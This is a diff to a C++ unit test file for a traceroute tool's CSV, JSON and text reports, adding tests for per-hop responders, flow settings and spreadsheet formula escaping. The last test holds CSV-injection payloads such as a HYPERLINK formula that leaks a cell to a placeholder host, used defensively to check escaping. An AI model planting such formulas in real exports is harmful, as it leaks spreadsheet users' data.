@@ -41,6 +41,8 @@ Hop MakeHop(int number, std::uint16_t sent, std::uint16_t received, std::uint32_
   hop.HopIP = std::move(ip);
   hop.HopName = std::move(name);
   hop.HopMessage = std::move(message);
+  // An ordinary hop: one router answered every answer, as the core reports it.
+  if (received > 0) hop.Responders.push_back({hop.HopIP, hop.HopName, received, min, max, avg, std::nullopt});
   return hop;
 }
 
@@ -89,11 +91,14 @@ class ReportTest : public ::testing::Test {
         MakeHop(4, 0, 0, 0, 0, 0, "", "", "Error 10055, \"no buffer space\""),
         MakeHop(5, 3, 3, 20, 25, 22, "10.9.0.5", "dest.test", ""),
     };
+    // Hop 2 was answered by two routers: the one it shows last.
+    summary_.Hops[1].Responders = {{"10.9.0.22", "", 1, 15, 15, 15, std::nullopt},
+                                   {"10.9.0.2", "gw2.test", 1, 12, 12, 12, std::nullopt}};
     summary_.Lines = {
         "正在追踪路由到 dest.test [10.9.0.5]",
         "超过最大值 30 次转发",
         "  1 最小=   1 ms 最大=   3 ms 平均=   2 ms 10.9.0.1",
-        "  2 最小=  12 ms 最大=  15 ms 平均=  13 ms 10.9.0.2 (gw2.test)",
+        "  2 最小=  12 ms 最大=  15 ms 平均=  13 ms 10.9.0.2 (gw2.test) 另有 10.9.0.22",
         "  3 最小=   0 ms 最大=   0 ms 平均=   0 ms 请求超时",
         "  4 最小=   0 ms 最大=   0 ms 平均=   0 ms Error 10055, \"no buffer space\"",
         "  5 最小=  20 ms 最大=  25 ms 平均=  22 ms 10.9.0.5 (dest.test)",
@@ -131,7 +136,7 @@ TEST_F(ReportTest, UnresolvedHostHasNoAddressAndNoRows) {
             "开始时间: 2026-01-31 20:00:00 +0800\n"
             "\n"
             "无法解析地址 no.such.test\n");
-  EXPECT_EQ(report::CsvReport(run_, unresolved), "hop,address,name,sent,received,lost,min,max,avg,message\r\n");
+  EXPECT_EQ(report::CsvReport(run_, unresolved), "hop,address,name,sent,received,lost,min,max,avg,message,responders\r\n");
 }
 
 asinfo::AsAnswer Owner(asinfo::AsAnswer::Kind kind, std::vector<std::uint32_t> asns = {}, std::string prefix = "",
@@ -157,12 +162,13 @@ TEST_F(ReportTest, OwnersOfTheHopsInCsvAndJson) {
 
   const std::string csv = report::CsvReport(run_, summary_);
   EXPECT_EQ(csv,
-            "hop,address,name,sent,received,lost,min,max,avg,message,asn,as_name,prefix,country\r\n"
-            "1,10.9.0.1,,3,3,0,1,3,2,,,,,\r\n"
-            "2,10.9.0.2,gw2.test,3,2,1,12,15,13,,64500,\"LAB, \"\"ONE\"\"\",10.9.0.0/24,ZZ\r\n"
-            "3,,,3,0,3,0,0,0,请求超时,,,,\r\n"
-            "4,,,0,0,0,0,0,0,\"Error 10055, \"\"no buffer space\"\"\",64502,,10.9.0.0/16,\r\n"
-            "5,10.9.0.5,dest.test,3,3,0,20,25,22,,,,,\r\n");
+            "hop,address,name,sent,received,lost,min,max,avg,message,asn,as_name,prefix,country,responders\r\n"
+            "1,10.9.0.1,,3,3,0,1,3,2,,,,,,10.9.0.1 3 1/3/2\r\n"
+            "2,10.9.0.2,gw2.test,3,2,1,12,15,13,,64500,\"LAB, \"\"ONE\"\"\",10.9.0.0/24,ZZ,"
+            "10.9.0.22 1 15/15/15; 10.9.0.2 (gw2.test) 1 12/12/12\r\n"
+            "3,,,3,0,3,0,0,0,请求超时,,,,,\r\n"
+            "4,,,0,0,0,0,0,0,\"Error 10055, \"\"no buffer space\"\"\",64502,,10.9.0.0/16,,\r\n"
+            "5,10.9.0.5,dest.test,3,3,0,20,25,22,,,,,,10.9.0.5 (dest.test) 3 20/25/22\r\n");
 
   const auto json = nlohmann::ordered_json::parse(report::JsonReport(run_, summary_));
   EXPECT_EQ(json["settings"]["as_zone"], "as.lab.test");
@@ -186,7 +192,42 @@ TEST_F(ReportTest, OwnersOfTheHopsInCsvAndJson) {
   for (auto it = hops[1].begin(); it != hops[1].end(); ++it) members.push_back(it.key());
   EXPECT_EQ(members, (std::vector<std::string>{"hop", "sent", "received", "lost", "min", "max", "avg", "address",
                                                "name", "message", "asn", "asns", "as_name", "prefix", "country",
-                                               "as_status"}));
+                                               "as_status", "responders"}));
+}
+
+// Every router that answered, in the JSON hop and the CSV's last column, in
+// the order first heard: none for a silent hop, one for an ordinary one.
+TEST_F(ReportTest, RespondersOfEachHopInJsonAndCsv) {
+  const auto json = nlohmann::ordered_json::parse(report::JsonReport(run_, summary_));
+  const auto& hops = json["hops"];
+  EXPECT_EQ(hops[1]["responders"], nlohmann::ordered_json::parse(R"([
+      {"address": "10.9.0.22", "name": "", "received": 1, "min": 15, "max": 15, "avg": 15},
+      {"address": "10.9.0.2", "name": "gw2.test", "received": 1, "min": 12, "max": 12, "avg": 12}])"));
+  EXPECT_EQ(hops[0]["responders"].size(), 1u);
+  EXPECT_EQ(hops[2]["responders"], nlohmann::ordered_json::array());
+  EXPECT_EQ(hops[4]["responders"][0]["name"], "dest.test");
+
+  // A name from the network with a separator in it keeps the field whole.
+  summary_.Hops[1].Responders[0].name = "a,\"b\"";
+  const std::string csv = report::CsvReport(run_, summary_);
+  EXPECT_NE(csv.find(",\"10.9.0.22 (a,\"\"b\"\") 1 15/15/15; 10.9.0.2 (gw2.test) 1 12/12/12\"\r\n"), std::string::npos)
+      << csv;
+}
+
+// The flows the run's queries travelled on: named in the JSON settings, and
+// in the text header when each query had its own.
+TEST_F(ReportTest, FlowsOfTheRunInJsonAndText) {
+  for (trace::Flows flows : {trace::Flows::One, trace::Flows::All}) {
+    run_.flows = flows;
+    const bool all = flows == trace::Flows::All;
+    const auto json = nlohmann::ordered_json::parse(report::JsonReport(run_, summary_));
+    EXPECT_EQ(json["settings"]["flows"], all ? "all" : "one");
+    const std::string text = report::TextReport(run_, summary_);
+    EXPECT_EQ(text.find("解析地址: 是\n所有路径: 是\n开始时间: ") != std::string::npos, all) << text;
+  }
+  trace::Settings settings;
+  settings.flows = trace::Flows::All;
+  EXPECT_EQ(report::DescriptionOf(settings, {}, false).flows, trace::Flows::All);
 }
 
 TEST(ReportCsv, FieldsWithSeparatorsQuotesOrLineBreaksAreQuoted) {
@@ -201,15 +242,59 @@ TEST(ReportCsv, FieldsWithSeparatorsQuotesOrLineBreaksAreQuoted) {
       {" x ", " x "},
       {"", ""},
   };
+  // In the message column, which holds the text as it is (a host name is
+  // shown without its line breaks).
   for (const Case& c : cases) {
     report::Summary summary;
     Hop hop;
     hop.Hop = 1;
-    hop.HopName = c.held;
+    hop.HopMessage = c.held;
     summary.Hops = {hop};
     EXPECT_EQ(report::CsvReport(report::RunDescription{}, summary),
-              "hop,address,name,sent,received,lost,min,max,avg,message\r\n1,," + c.written + ",0,0,0,0,0,0,\r\n")
+              "hop,address,name,sent,received,lost,min,max,avg,message,responders\r\n1,,,0,0,0,0,0,0," + c.written +
+                  ",\r\n")
         << c.held;
+  }
+}
+
+// Text that a spreadsheet would run as a formula, in every text column (a
+// hop's name and message, the AS name), starts with a single quote; numbers
+// and harmless texts stay as they are. (A host name loses a carriage return
+// before that, as every output shows it.)
+TEST(ReportCsv, TextThatASpreadsheetWouldRunIsGuarded) {
+  struct Case {
+    std::string held, written, name;
+  } cases[] = {
+      {"=HYPERLINK(\"http://x/\"&A1)", "\"'=HYPERLINK(\"\"http://x/\"\"&A1)\"", ""},
+      {"+1", "'+1", ""},
+      {"-Reserved AS-", "'-Reserved AS-", ""},
+      {"@SUM(A1)", "'@SUM(A1)", ""},
+      {"\tcmd", "'\tcmd", ""},
+      {"\rcmd", "\"'\rcmd\"", "cmd"},
+      {"=a,b", "\"'=a,b\"", ""},
+      {"a=b-c", "a=b-c", ""},
+      {"'quoted", "'quoted", ""},
+      {"gw.test", "gw.test", ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.held);
+    report::RunDescription run;
+    run.asZone = "as.test";
+    report::Summary summary;
+    Hop hop;
+    hop.Hop = 1;
+    hop.HopName = c.held;
+    hop.HopMessage = c.held;
+    asinfo::AsAnswer owner;
+    owner.kind = asinfo::AsAnswer::Kind::Found;
+    owner.asns = {64500};
+    owner.name = c.held;
+    hop.As = owner;
+    summary.Hops = {hop};
+    EXPECT_EQ(report::CsvReport(run, summary),
+              "hop,address,name,sent,received,lost,min,max,avg,message,asn,as_name,prefix,country,responders\r\n1,," +
+                  (c.name.empty() ? c.written : c.name) + ",0,0,0,0,0,0," + c.written + ",64500," + c.written +
+                  ",,,\r\n");
   }
 }
 
